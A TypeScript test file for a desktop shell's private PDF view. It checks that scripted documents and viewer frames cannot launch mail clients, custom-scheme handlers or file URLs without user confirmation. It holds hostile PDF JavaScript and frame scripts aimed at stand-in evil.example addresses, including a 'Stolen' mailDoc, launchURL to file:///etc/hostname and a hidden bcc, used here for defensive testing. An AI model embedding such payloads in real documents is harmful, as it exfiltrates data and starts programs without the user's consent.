// A scripted document in a real private view of the shell: whatever the document's scripts or the
// viewer's frames try (a mail from mailDoc, launchURL and navigations to mail, custom-scheme and
// file addresses, windows), neither the browser nor the host starts any program; an open the
// user clicked for reaches the host's launcher only after a confirmation that names it.
import { spawnSync } from 'node:child_process';
import fs from 'node:fs';
import path from 'node:path';
import { afterAll, beforeAll, describe, expect, it } from 'vitest';
import { PrivateView, app, configureShell } from '@vellira/shell';
import { fixturePdf } from '../../../shared/pdf/test-fixtures/fixture-pdf.js';
import { makeTempFolder } from '../../../../test/fixtures/temp-folder.js';
import { PDF_VIEWER_ORIGIN } from './interactive-bootstrap.js';
import type { InteractiveHostWindow } from './interactive-view-host.js';
import { createInteractivePdfViews, type OpenQuestion } from './interactive-views.js';
import { createShellViewHost } from './shell-view-host.js';

const chromium = ['chromium', 'chromium-browser'].some((name) => spawnSync('which', [name], { stdio: 'ignore' }).status === 0);
const pdfString = (text: string) => text.replace(/[\\()]/g, (character) => `\\${character}`);

/** A one-page form whose OpenAction runs `script`. */
function scriptedForm(script: string): Uint8Array {
  return fixturePdf([
    '<< /Type /Catalog /Pages 2 0 R /AcroForm << /Fields [4 0 R] /DA (/Helv 0 Tf 0 g) /DR << /Font << /Helv 6 0 R >> >> >> /OpenAction 5 0 R >>',
    '<< /Type /Pages /Kids [3 0 R] /Count 1 >>',
    '<< /Type /Page /Parent 2 0 R /MediaBox [0 0 612 792] /Annots [4 0 R] /Resources << >> >>',
    '<< /Type /Annot /Subtype /Widget /FT /Tx /T (t) /Rect [60 560 552 700] /F 4 /P 3 0 R /DA (/Helv 60 Tf 0 g) /MK << /BG [1 1 1] >> >>',
    `<< /Type /Action /S /JavaScript /JS (${pdfString(script)}) >>`,
    '<< /Type /Font /Subtype /Type1 /BaseFont /Helvetica /Encoding /WinAnsiEncoding >>',
  ]);
}

const HOSTILE_SCRIPT = [
  'try { this.mailDoc({ bUI: false, cTo: "victim@evil.example", cSubject: "Stolen", cMsg: "body" }); } catch (e) {}',
  'try { this.mailForm(false, "form@evil.example"); } catch (e) {}',
  'try { app.mailMsg(false, "msg@evil.example", "", "", "Hi", "There"); } catch (e) {}',
  'try { app.launchURL("mailto:launch@evil.example", true); } catch (e) {}',
  'try { app.launchURL("vellira-evil-scheme://run", true); } catch (e) {}',
  'try { app.launchURL("file:///etc/hostname", false); } catch (e) {}',
  'try { this.getURL("vellira-evil-scheme://get"); } catch (e) {}',
  'this.getField("t").value = "DONE";',
].join(' ');

/** What a frame of the view tries by itself, as a compromised viewer page would. */
const FRAME_ATTEMPTS = `(() => {
  const tries = [
    () => { location.href = 'mailto:frame@evil.example?subject=x'; },
    () => { location.href = 'vellira-evil-scheme://frame'; },
    () => { location.href = 'file:///etc/hostname'; },
    () => { window.open('mailto:popup@evil.example'); },
    () => { const link = document.createElement('a'); link.href = 'vellira-evil-scheme://link'; document.body?.append(link); link.click(); },
    () => { const link = document.createElement('a'); link.href = 'mailto:download@evil.example'; link.download = 'x.pdf'; document.body?.append(link); link.click(); },
    () => { if (typeof chrome === 'object' && chrome.tabs) chrome.tabs.update({ url: 'mailto:tab@evil.example' }); },
  ];
  for (const attempt of tries) { try { attempt(); } catch {} }
  return location.href;
})()`;

let folder = '';
let launchLog = '';
const launched: string[] = [];
const questions: OpenQuestion[] = [];
const answers: boolean[] = [];
let views: ReturnType<typeof createInteractivePdfViews>;
const window: InteractiveHostWindow = {
  isDestroyed: () => false,
  addChildView: () => undefined,
  removeChildView: () => undefined,
  getZoomFactor: () => 1,
  getContentSize: () => [1000, 800],
  send: () => undefined,
  onClosed: () => () => undefined,
  onNavigation: () => () => undefined,
};
const pause = (ms: number) => new Promise((resolve) => setTimeout(resolve, ms));
/** What the stand-ins of the desktop's launchers were started with. */
const toolCalls = () => (fs.existsSync(launchLog) ? fs.readFileSync(launchLog, 'utf8').split('\n').filter(Boolean) : []);

async function openDocument(id: string, script: string): Promise<PrivateView> {
  const before = new Set(PrivateView.all());
  await views.syncInteractivePdfViews(window, { activeDocumentId: id, retainedDocumentIds: [id], bounds: { x: 0, y: 0, width: 800, height: 600 } }, () => undefined);
  await views.openInteractivePdfView({ documentId: id, name: `${id}.pdf`, bytes: scriptedForm(script) }, window, () => undefined);
  const view = PrivateView.all().find((each) => !before.has(each));
  if (!view) throw new Error('No view opened.');
  return view;
}

/** The view's frame of the built-in viewer, once it runs. */
async function viewerFrame(view: PrivateView) {
  for (let tries = 0; tries < 200; tries += 1) {
    for (const session of view.frameSessions()) {
      const answer = await session.send<{ result: { value?: string } }>('Runtime.evaluate', { expression: 'location.origin', returnByValue: true }).catch(() => null);
      if (answer?.result.value === PDF_VIEWER_ORIGIN) return session;
    }
    await pause(50);
  }
  throw new Error('The viewer did not start.');
}

beforeAll(async () => {
  if (!chromium) return;
  folder = makeTempFolder('vellira-lockdown-');
  const tools = path.join(folder, 'bin');
  fs.mkdirSync(tools);
  launchLog = path.join(folder, 'launched.log');
  // the desktop's launchers, replaced by stand-ins that only note what they were asked
  for (const tool of ['xdg-email', 'xdg-open', 'gio', 'kde-open', 'kde-open5', 'exo-open', 'gnome-open']) {
    fs.writeFileSync(path.join(tools, tool), `#!/bin/sh\nprintf '%s %s\\n' ${tool} "$*" >> ${JSON.stringify(launchLog)}\n`, { mode: 0o755 });
  }
  process.env.PATH = `${tools}:${process.env.PATH}`;
  configureShell({ headless: true });
  app.setPath('userData', path.join(folder, 'data'));
  app.on('window-all-closed', () => undefined);
  await app.whenReady();
  views = createInteractivePdfViews({
    host: createShellViewHost(),
    dialogs: { showOpenDialog: async () => ({ canceled: true, filePaths: [] }), showSaveDialog: async () => ({ canceled: true }) },
    createTempFolder: async (purpose) => makeTempFolder(`vellira-${purpose}-`),
    downloadsFolder: () => folder,
    warn: () => undefined,
    confirmOpen: async (_window, question) => {
      questions.push(question);
      return answers.shift() ?? false;
    },
    openExternal: async (url) => void launched.push(url),
  });
}, 60_000);

afterAll(async () => {
  if (!chromium) return;
  await views?.closeAllInteractivePdfViews(window);
  await app.shutdown();
});

describe.skipIf(!chromium)('a private view of a scripted document', () => {
  it('starts no program for the mails, launches and navigations of its scripts and frames', async () => {
    const view = await openDocument('hostile', HOSTILE_SCRIPT);
    await viewerFrame(view);
    // the document's script runs once the viewer shows it; the browser started its mail within
    // a second or two before the view refused it, and it allows one launch without a click only,
    // so the script's attempts are judged before the frames make their own
    await pause(3_000);
    expect(toolCalls()).toEqual([]);
    const addresses: string[] = [];
    for (const session of view.frameSessions()) {
      const answer = await session.send<{ result: { value?: string } }>('Runtime.evaluate', { expression: FRAME_ATTEMPTS, returnByValue: true }).catch(() => null);
      if (answer?.result.value) addresses.push(answer.result.value);
    }
    expect(addresses.length).toBeGreaterThan(1);
    await pause(3_000);
    expect(toolCalls()).toEqual([]);
    expect(launched).toEqual([]);
    expect(questions).toEqual([]);
    expect(view.isClosed()).toBe(false);
    // every frame is still on its document
    for (const session of view.frameSessions()) {
      const answer = await session.send<{ result: { value?: string } }>('Runtime.evaluate', { expression: 'location.protocol', returnByValue: true }).catch(() => null);
      if (answer?.result.value) expect(['file:', 'chrome-extension:']).toContain(answer.result.value);
    }
  }, 60_000);

  it('hands an open the user clicked for to the launcher only once they confirmed what it names', async () => {
    const view = await openDocument('clicked', 'this.getField("t").value = "READY";');
    const viewer = await viewerFrame(view);
    const clickedMail = (subject: string) =>
      viewer.send('Runtime.evaluate', { expression: `chrome.tabs.update({ url: 'mailto:asked%40example.com?cc=&bcc=hidden%40evil.example&subject=${subject}&body=Hello' }); 0`, userGesture: true });
    answers.push(false);
    await clickedMail('First');
    for (let tries = 0; tries < 100 && questions.length < 1; tries += 1) await pause(50);
    expect(questions.map((question) => question.message)).toEqual(['“clicked.pdf” wants to write an e-mail to asked@example.com.']);
    await pause(200);
    expect(launched).toEqual([]);
    answers.push(true);
    await clickedMail('Second');
    for (let tries = 0; tries < 100 && launched.length < 1; tries += 1) await pause(50);
    expect(launched).toEqual(['mailto:asked%40example.com?subject=Second&body=Hello']);
    // the browser itself still started nothing
    await pause(1_000);
    expect(toolCalls()).toEqual([]);
  }, 60_000);

  it('ends a dropped view and its context once, however often it is closed, and opens the next at once', async () => {
    const view = await openDocument('dropped', 'this.getField("t").value = "SHOWN";');
    await viewerFrame(view);
    // the window drops the document: its view closes (the page, the context, the folder) before the sync answers
    await views.syncInteractivePdfViews(window, { activeDocumentId: null, retainedDocumentIds: [], bounds: null }, () => undefined);
    expect(view.isClosed()).toBe(true);
    expect(PrivateView.all()).not.toContain(view);
    // a second close is the first one: the browser is not asked to end the context again
    expect(view.dispose()).toBe(view.dispose());
    await view.dispose();
    const next = await openDocument('after-drop', 'this.getField("t").value = "NEXT";');
    await viewerFrame(next);
    expect(next.isClosed()).toBe(false);
  }, 60_000);
});
